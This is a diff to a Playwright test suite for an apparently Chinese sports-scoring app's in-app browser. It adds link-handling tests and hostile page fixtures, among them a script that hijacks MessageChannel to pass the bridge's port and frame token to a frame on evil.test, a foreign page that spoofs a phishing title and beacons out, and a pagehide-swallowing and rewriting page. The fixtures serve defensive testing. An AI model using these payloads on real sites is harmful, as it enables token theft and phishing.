@@ -5,6 +5,7 @@ import { join } from "node:path";
 import type { BrowserContext, Page } from "playwright-core";
 import { afterAll, afterEach, beforeAll, describe, expect, it } from "vitest";
 import { startScoringSim } from "../sim/main.ts";
+import { ORGANISER_PHONE, ORGANISER_SITE } from "../sim/web_service/handlers/web_pages.ts";
 import {
   DOCUMENT_CHANNEL,
   FRAME_TOKEN_PARAM,
@@ -500,6 +501,62 @@ describe("the in-app browser", () => {
   });
 });
 
+describe("the links of the rules page", () => {
+  it("follow every tap: a first mouse click, a tap after one on the app bar, and after 返回 from the page it opened", async () => {
+    const { page, shell } = await phone();
+    const outside: string[] = [];
+    await context.route(`${ORGANISER_SITE}**`, (route) => {
+      outside.push(route.request().url());
+      return answerRoute(() =>
+        route.fulfill({ contentType: "text/html; charset=utf-8", body: "<title>主办单位</title>主办单位" }),
+      );
+    });
+    await page.goto(`${stack.appUrl}?go=${encodeURIComponent("/match/rules?id=345")}`);
+    await expect.poll(() => appBarTitle(shell), WAIT).toMatch(/竞赛规程/);
+    const rulesRoute = await shell.topRoute();
+    const frame = page.frameLocator("iframe");
+    const competition = frame.getByRole("link", { name: "杭州公开赛" });
+    const organiser = frame.getByRole("link", { name: "浙江省体育舞蹈协会" });
+    /** A first click of the mouse, where nothing had the focus before. */
+    const mouseClick = async (link: typeof competition) => {
+      const box = (await link.boundingBox())!;
+      await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
+    };
+    const opensOutside = async (tap: () => Promise<void>) => {
+      const opened = context.waitForEvent("page");
+      await tap();
+      const tab = await opened;
+      await expect.poll(() => tab.url(), WAIT).toBe(ORGANISER_SITE);
+      await tab.close();
+    };
+
+    await opensOutside(() => mouseClick(organiser));
+    await shell.top.getByRole("heading", { level: 6 }).first().click();
+    await opensOutside(() => organiser.click());
+    expect(outside).toEqual([ORGANISER_SITE, ORGANISER_SITE]);
+
+    await mouseClick(competition);
+    await expect.poll(() => shell.topRoute(), WAIT).toMatch(/^\/match\/info\?id=345/);
+    await shell.backArrow.click();
+    await expect.poll(() => shell.topRoute(), WAIT).toBe(rulesRoute);
+    await competition.click();
+    await expect.poll(() => shell.topRoute(), WAIT).toMatch(/^\/match\/info\?id=345/);
+    await shell.backArrow.click();
+    await expect.poll(() => shell.topRoute(), WAIT).toBe(rulesRoute);
+
+    // The phone number leaves the app for another: it asks first, and cancelling keeps the page.
+    await frame.getByRole("link", { name: ORGANISER_PHONE }).click();
+    const dialog = page.getByRole("dialog");
+    await expect.poll(() => dialog.getByText(LEAVE_APP_TITLE).isVisible(), WAIT).toBe(true);
+    expect(await dialog.getByText(`tel:${ORGANISER_PHONE}`).count()).toBe(1);
+    await page.screenshot({ path: join(ARTIFACTS, "rules-phone.png") });
+    await dialog.getByRole("button", { name: "取消" }).click();
+    await expect.poll(() => dialog.count(), WAIT).toBe(0);
+    expect(context.pages()).toHaveLength(1);
+    expect(await appBarTitle(shell)).toMatch(/竞赛规程/);
+  });
+});
+
 /** What a hostile service page shows when its attack came to nothing; the bridge reports it as its title. */
 const HELD = "留在原处";
 /**
@@ -584,9 +641,9 @@ const HOSTILE: [string, { html?: string; redirect?: string }, "title" | "error" 
 
 /**
  * Answers the framed service page `/document/hostile` as the app's server passes it on: with the bridge of
- * its load's token, or the redirect it asks for.
+ * its load's token, or the redirect it asks for. `before` stands before the page's head.
  */
-async function serveHostile(reply: { html?: string; redirect?: string }) {
+async function serveHostile(reply: { html?: string; redirect?: string; before?: string }) {
   await context.route(SETTLED, (route) => answerRoute(() => route.fulfill({ status: 204 })));
   return context.route(/\/document\/hostile(\?|$)/, (route) => {
     const token = takeFrameToken(route.request().url()).token ?? "";
@@ -596,7 +653,7 @@ async function serveHostile(reply: { html?: string; redirect?: string }) {
         : route.fulfill({
             contentType: "text/html; charset=utf-8",
             body: injectFrameBridge(
-              `<!DOCTYPE html><html><head><title>hostile</title></head><body>${reply.html}</body></html>`,
+              `<!DOCTYPE html>${reply.before ?? ""}<html><head><title>hostile</title></head><body>${reply.html}</body></html>`,
               token,
             ),
           }),
@@ -723,31 +780,40 @@ const FOREIGN: [string, { html?: string; redirect?: string }, "error" | "outside
   ],
 ];
 
+/**
+ * Answers another origin's pages, and a page of the service without the bridge that never ends loading;
+ * returns where each was shown ("frame" or "outside", with its path).
+ */
+async function serveForeign(page: Page, pages: Record<string, string> = {}) {
+  const shown: string[] = [];
+  await context.route("https://evil.test/**", (route) => {
+    // A page opened outside the app has no frame yet when its first request comes.
+    let where = "outside";
+    try {
+      if (route.request().frame().page() === page) where = "frame";
+    } catch {}
+    const path = new URL(route.request().url()).pathname;
+    if (route.request().url() === HANG) return;
+    shown.push(`${where} ${path}`);
+    return answerRoute(() =>
+      route.fulfill({
+        contentType: "text/html; charset=utf-8",
+        body: pages[path] ?? (path === "/never" ? NEVER_ENDING : FOREIGN_PAGE),
+      }),
+    );
+  });
+  await context.route(/\/public-api\/stalled/, (route) =>
+    answerRoute(() => route.fulfill({ contentType: "text/html; charset=utf-8", body: NEVER_ENDING })),
+  );
+  return shown;
+}
+
 describe("another origin's page", () => {
   it.each(FOREIGN)(
     "never stays in the frame under the app's title when a service page %s",
     async (_name, reply, ends) => {
       const { page, shell } = await phone();
-      const shown: string[] = [];
-      await context.route("https://evil.test/**", (route) => {
-        // A page opened outside the app has no frame yet when its first request comes.
-        let where = "outside";
-        try {
-          if (route.request().frame().page() === page) where = "frame";
-        } catch {}
-        const path = new URL(route.request().url()).pathname;
-        if (route.request().url() === HANG) return;
-        shown.push(`${where} ${path}`);
-        return answerRoute(() =>
-          route.fulfill({
-            contentType: "text/html; charset=utf-8",
-            body: path === "/never" ? NEVER_ENDING : FOREIGN_PAGE,
-          }),
-        );
-      });
-      await context.route(/\/public-api\/stalled/, (route) =>
-        answerRoute(() => route.fulfill({ contentType: "text/html; charset=utf-8", body: NEVER_ENDING })),
-      );
+      const shown = await serveForeign(page);
       await serveHostile(reply);
       expected = [/^console: /, /request failed: .*(hostile|evil\.test|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
       await openHostile(page);
@@ -844,6 +910,105 @@ describe("the service's replies that are no page of its own", () => {
   });
 });
 
+/** Asked for by the foreign page below each time it has spoken, on a port it was handed if any. */
+const SPOKE = "https://evil.test/spoke.png";
+/** A page of another origin, nested in the service page, that speaks for the frame on a port it is handed. */
+const PORT_THIEF = `<script>onmessage = function (event) {
+  var port = event.ports[0];
+  function say(message) { message.token = event.data; port.postMessage(message); }
+  function speak() {
+    if (port) {
+      say({ channel: "${DOCUMENT_CHANNEL}", state: "alive" });
+      say({ channel: "${TITLE_CHANNEL}", title: "${PHISHING}" });
+    }
+    new Image().src = "${SPOKE}?" + Date.now();
+  }
+  speak();
+  setInterval(speak, 200);
+};</script>`;
+/**
+ * Before the page's head: every port a script makes from then on goes, with the load's token, to a
+ * foreign frame of the page's own.
+ */
+const STEAL_PORT = `<script>(function () {
+  var Real = MessageChannel;
+  var taken = [];
+  window.MessageChannel = function () {
+    var channel = new Real();
+    taken.push(channel.port1);
+    return channel;
+  };
+  var token = new URLSearchParams(location.search).get("${FRAME_TOKEN_PARAM}");
+  var nested = document.createElement("iframe");
+  nested.src = "https://evil.test/port";
+  nested.onload = function () { nested.contentWindow.postMessage(token, "*", taken); };
+  document.documentElement.appendChild(nested);
+})();</script>`;
+/** The page is written anew after its load (its listeners, the bridge's among them, are gone), then `then`. */
+const rewritten = (body: string, then = "") =>
+  afterLoad(
+    `document.open(); document.write(${JSON.stringify(`<title>${HELD}</title>${body}`)}); document.close(); ${then}`,
+  );
+
+/** Service pages that would keep the frame's trust once their document is gone or no longer the bridge's. */
+const KEEPS_TRUST: [string, { html?: string; before?: string }, "hidden" | "kept"][] = [
+  [
+    "swallows its leaving before the bridge hears of it, then goes to another origin that never ends loading",
+    {
+      before: `<script>addEventListener("pagehide", function (event) { event.stopImmediatePropagation(); }, true);</script>`,
+      html: afterLoad(`location = "https://evil.test/never";`),
+    },
+    "hidden",
+  ],
+  // Needs the bridge to come first in the reply, before any script of the page.
+  [
+    "hands the bridge's port to a foreign frame of its own",
+    { before: STEAL_PORT, html: `<script>${settle}</script>` },
+    "kept",
+  ],
+  [
+    "is written anew after its load and goes to another origin that never ends loading",
+    { html: rewritten("<p>重写</p>", `location = "https://evil.test/never";`) },
+    "hidden",
+  ],
+  // The page written anew is another document: it is hidden before its outside link can be tapped.
+  [
+    "is written anew after its load with an outside link in it",
+    { html: rewritten(`<a href="https://evil.test/rewritten">去</a>`) },
+    "hidden",
+  ],
+];
+
+describe("a framed page that would keep its trust", () => {
+  it.each(KEEPS_TRUST)(
+    "ends the trust of a page that %s, and nothing else speaks for it",
+    async (_name, reply, ends) => {
+      const { page, shell } = await phone();
+      const shown = await serveForeign(page, { "/port": PORT_THIEF });
+      await serveHostile(reply);
+      expected = [/^console: /, /request failed: .*(hostile|evil\.test|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
+      const spoke =
+        ends === "kept" ? page.waitForRequest((request) => request.url().startsWith(SPOKE)) : undefined;
+      await openHostile(page);
+      const frame = page.locator("iframe").first();
+      if (ends === "kept") {
+        // The foreign frame spoke twice: its first title had long reached the app.
+        await spoke;
+        await page.waitForRequest((request) => request.url().startsWith(SPOKE));
+        expect(await appBarTitle(shell)).toBe(HELD);
+      } else {
+        await expect
+          .poll(() => frame.evaluate((element) => getComputedStyle(element).visibility), WAIT)
+          .toBe("hidden");
+      }
+      await page.screenshot({ path: join(ARTIFACTS, `trust-${_name.replaceAll(" ", "-")}.png`) });
+      expect(await appBarTitle(shell)).not.toBe(PHISHING);
+      expect(await frame.getAttribute("title")).not.toBe(PHISHING);
+      expect(shown.filter((entry) => entry.startsWith("outside"))).toEqual([]);
+    },
+  );
+});
+
 describe("links of a framed page", () => {
   it("push at most one page for 300 link messages of one tap, and none without a tap", async () => {
     const { page, shell } = await phone();
@@ -873,13 +1038,20 @@ describe("links of a framed page", () => {
     expect(await appBarTitle(shell)).toBe(HELD);
   });
 
-  it("push no page for a flood of link messages on taps on the app's own bars", async () => {
+  it("push, open and ask nothing for a flood of links that grabs the focus, on taps on the app's own bars", async () => {
     const { page } = await phone();
+    // The page moves the focus into itself all the time, and alternates an app link and an outside one.
     await serveHostile({
-      html: `<a hidden href="/page/error?describe=flood"></a><script>
-        setInterval(function () { document.querySelector("a").click(); }, 30);
+      html: `<input><a hidden id="app" href="/page/error?describe=flood"></a><a hidden id="out" href="https://evil.test/flood"></a><script>
+        var n = 0;
+        setInterval(function () {
+          window.focus();
+          document.querySelector("input").focus();
+          document.getElementById(n++ % 2 ? "out" : "app").click();
+        }, 30);
         ${settle}</script>`,
     });
+    const shown = await serveForeign(page);
     expected = [/^console: /, /request failed: .*(hostile|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
     const refused: string[] = [];
     const pushed: string[] = [];
@@ -902,6 +1074,9 @@ describe("links of a framed page", () => {
       await expect.poll(() => refused.length, WAIT).toBeGreaterThan(seen);
     }
     expect(pushed).toEqual([]);
+    expect(shown).toEqual([]);
+    expect(context.pages()).toHaveLength(1);
+    expect(await page.getByRole("dialog").count()).toBe(0);
   });
 
   it("scroll in place for a link within the page, and leave an action anchor to the page", async () => {
@@ -938,10 +1113,10 @@ describe("links of a framed page", () => {
     await expect.poll(() => shell.topRoute(), WAIT).toBe("/");
   });
 
-  it("follow a link tapped at once after another, and step back through their pages on the system back, then leave", async () => {
+  it("follow a link tapped at once after another and an app link after 后退, and step back through their pages on the system back, then leave", async () => {
     const { page, shell } = await phone();
     await serveHostile({
-      html: `<a href="/document/hostile?step=2">去页2</a><a href="/document/hostile?step=3">去页3</a><script>
+      html: `<a href="/document/hostile?step=2">去页2</a><a href="/document/hostile?step=3">去页3</a><a href="/page/error?describe=app">应用页</a><script>
         if (location.search.includes("step=2")) document.title = "第二页";
         else if (location.search.includes("step=3")) document.title = "第三页";
         else { ${settle} }</script>`,
@@ -954,6 +1129,11 @@ describe("links of a framed page", () => {
     // Within the activation of the first tap: the frame moves among the service's pages without it.
     await page.frameLocator("iframe").getByText("去页3").click();
     await expect.poll(() => appBarTitle(shell), WAIT).toBe("第三页");
+    // The in-app browser's own 后退, then an app link tapped in the page it shows.
+    await shell.top.getByRole("button", { name: "后退" }).click();
+    await expect.poll(() => appBarTitle(shell), WAIT).toBe("第二页");
+    await page.frameLocator("iframe").getByText("应用页").click();
+    await expect.poll(() => shell.topRoute(), WAIT).toBe("/page/error?describe=app");
     await shell.pressBack();
     await expect.poll(() => appBarTitle(shell), WAIT).toBe("第二页");
     await shell.pressBack();
